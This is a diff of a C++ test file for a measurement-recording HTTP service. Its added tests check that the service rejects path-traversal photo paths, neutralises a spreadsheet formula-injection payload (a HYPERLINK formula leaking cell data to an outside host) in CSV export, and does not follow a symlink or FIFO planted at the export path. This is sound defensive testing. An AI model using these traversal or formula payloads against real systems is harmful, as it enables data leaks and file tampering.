@@ -8,6 +8,7 @@
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 #include <pty.h>
+#include <sys/stat.h>
 #include <termios.h>
 #include <unistd.h>
 
@@ -219,22 +220,28 @@ TEST_F(Mesure, RestEdgeCases) {
   }
   EXPECT_EQ(countMesures(st_), 0);
 
-  // Without a photo the record is stored, then the photo step fails.
-  auto noPhoto = Http(st_.port(), "POST", "/api/mesure", R"({"barcode":"B1","weight":"5","mesuretime":"then"})");
-  EXPECT_EQ(noPhoto.status, 500u);
-  auto stored = parse(Http(st_.port(), "GET", "/api/mesure/1").body).as_array().at(0).as_object();
-  EXPECT_EQ(stored["barcode"], "B1");
-  EXPECT_EQ(stored["mesuretime"], "then");
-  EXPECT_FALSE(stored.contains("photo"));
-
-  // A photo outside the temporary folder is refused and nothing is moved.
+  // Without a photo of the station's temporary folder nothing is stored, and
+  // nothing is moved.
   st_.WriteFile("keep.txt", "keep");
-  auto outside = Http(st_.port(), "POST", "/api/mesure", R"({"photo":"../keep.txt"})");
-  EXPECT_EQ(outside.status, 500u);
-  auto escape = Http(st_.port(), "POST", "/api/mesure",
-                     R"({"photo":")" + st_.Path("photos/temp/../../keep.txt").string() + R"("})");
-  EXPECT_EQ(escape.status, 500u);
+  for (std::string body :
+       {std::string(R"({"barcode":"B1","weight":"5","mesuretime":"then"})"), std::string(R"({"photo":"../keep.txt"})"),
+        R"({"photo":")" + st_.Path("photos/temp/../../keep.txt").string() + R"("})",
+        R"({"photo":")" + st_.Path("photos/temp").string() + R"("})"}) {
+    SCOPED_TRACE(body);
+    auto r = Http(st_.port(), "POST", "/api/mesure", body);
+    EXPECT_EQ(r.status, 500u);
+    EXPECT_EQ(r.body, R"({"error_field_name":["photo is not a file in the temporary photo folder"]})");
+  }
+  EXPECT_EQ(countMesures(st_), 0);
   EXPECT_EQ(st_.ReadFile("keep.txt"), "keep");
+  EXPECT_TRUE(fs::is_directory(st_.Path("photos/temp")));
+
+  // With the photo of a measurement taken on demand, "mesuretime" from the body is kept.
+  core_->SetAnswer({.response = kReading, .photo = "PNGDATA"});
+  auto taken = parse(Http(st_.port(), "GET", "/api/mesuretrigger").body).as_object();
+  taken["mesuretime"] = "then";
+  ASSERT_EQ(Http(st_.port(), "POST", "/api/mesure", boost::json::serialize(taken)).status, 200u);
+  EXPECT_EQ(parse(Http(st_.port(), "GET", "/api/mesure/1").body).as_array().at(0).as_object()["mesuretime"], "then");
 
   // PUT addresses the body's id, not the path's, and answers what it was given.
   auto put = Http(st_.port(), "PUT", "/api/mesure/99", R"({"id":1,"barcode":"X1"})");
@@ -257,7 +264,7 @@ TEST_F(Mesure, TheCsvExportQuotesFieldsAndHonoursRanges) {
   auto csv = Http(st_.port(), "GET", "/api/mesurecsv");
   ASSERT_EQ(csv.status, 200u);
   EXPECT_EQ(csv.Header("Content-Type"), "text/csv; charset=utf-8");
-  EXPECT_FALSE(csv.HasHeader("Content-Disposition"));
+  EXPECT_EQ(csv.Header("Content-Disposition"), R"(attachment; filename="mesure.csv")");
   std::string header = "state,error,uid,barcode,time,weight,length,height,width,photo,deliveredto1c\n";
   ASSERT_THAT(csv.body, StartsWith(header + ",,1,\"a,\"\"b\"\"\","));
   EXPECT_THAT(csv.body, HasSubstr(",1250,200,100,300," + st_.Path("photos/1.png").string() + ",\n"));
@@ -271,6 +278,40 @@ TEST_F(Mesure, TheCsvExportQuotesFieldsAndHonoursRanges) {
   auto part = Http(st_.port(), "GET", "/api/mesurecsv", "", {{"Range", "bytes=0-4"}});
   EXPECT_EQ(part.status, 206u);
   EXPECT_EQ(part.body, "state");
+  EXPECT_EQ(part.Header("Content-Disposition"), R"(attachment; filename="mesure.csv")");
+}
+
+TEST_F(Mesure, TheCsvExportDefusesFormulasAndFollowsNoLinkAtItsPath) {
+  storeOne();
+  std::string formula = R"x(=HYPERLINK(\"http://x/?\"&D3,\"open\"))x";
+  ASSERT_EQ(Http(st_.port(), "PUT", "/api/mesure/1", R"({"id":1,"barcode":")" + formula + R"("})").status, 200u);
+  auto csv = Http(st_.port(), "GET", "/api/mesurecsv");
+  ASSERT_EQ(csv.status, 200u);
+  EXPECT_THAT(csv.body, HasSubstr(R"x(,,1,"'=HYPERLINK(""http://x/?""&D3,""open"")",)x"));
+  EXPECT_THAT(csv.body, HasSubstr(",1250,200,100,300,"));
+
+  // A link planted at the export's path: its target stays as it was, and the
+  // export is still sent, only not kept in the file.
+  st_.WriteFile("victim", "precious");
+  fs::remove(st_.Path("mesure.csv"));
+  fs::create_symlink(st_.Path("victim"), st_.Path("mesure.csv"));
+  auto linked = Http(st_.port(), "GET", "/api/mesurecsv");
+  EXPECT_EQ(linked.status, 200u);
+  EXPECT_EQ(linked.body, csv.body);
+  EXPECT_EQ(st_.ReadFile("victim"), "precious");
+  EXPECT_TRUE(fs::is_symlink(st_.Path("mesure.csv")));
+  EXPECT_THAT(st_.Log(), HasSubstr("Unable to create file  : open " + st_.Path("mesure.csv").string() +
+                                   ": too many levels of symbolic links"));
+
+  // Nor a FIFO, which would hold the export for ever.
+  fs::remove(st_.Path("mesure.csv"));
+  ASSERT_EQ(::mkfifo(st_.Path("mesure.csv").c_str(), 0644), 0);
+  EXPECT_EQ(Http(st_.port(), "GET", "/api/mesurecsv").body, csv.body);
+  fs::remove(st_.Path("mesure.csv"));
+  EXPECT_EQ(Http(st_.port(), "GET", "/api/mesurecsv").status, 200u);
+  EXPECT_EQ(st_.ReadFile("mesure.csv"), csv.body);
+  EXPECT_EQ(fs::status(st_.Path("mesure.csv")).permissions() & fs::perms::all,
+            fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read | fs::perms::others_read);
 }
 
 TEST_F(Mesure, ConcurrentTriggersAndSavesKeepTheHistoryBound) {
